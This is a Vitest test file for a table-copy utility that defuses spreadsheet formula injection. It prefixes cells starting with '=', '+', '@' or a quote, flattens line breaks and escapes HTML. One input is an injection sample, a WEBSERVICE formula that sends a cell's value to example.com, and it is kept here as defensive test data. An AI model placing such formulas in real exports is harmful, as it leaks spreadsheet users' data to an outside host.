import { expect, test } from 'vitest'
import { tableMarkup, tableText } from './table-copy'

test('no cell of a copied table is a formula, a number or the begin of another cell', () => {
  const rows = [
    ['=WEBSERVICE("https://example.com/"&B1)', '04524', '1234567890123456'],
    [' +1', '@SUM(A1)', '"한 칸', '문 앞에\r\n두세요\t부탁', '<b>&'],
  ]
  expect(tableText(rows).split('\n')).toEqual([
    `'=WEBSERVICE("https://example.com/"&B1)\t04524\t1234567890123456`,
    `' +1\t'@SUM(A1)\t'"한 칸\t문 앞에  두세요 부탁\t<b>&`,
  ])
  const markup = tableMarkup(rows)
  expect(markup.match(/<td style="mso-number-format:'\\@'" sdnum="1042;0;@">/g)).toHaveLength(8)
  expect(markup).toContain('&lt;b&gt;&amp;</td>')
  expect(markup).toContain('문 앞에<br>두세요')
})
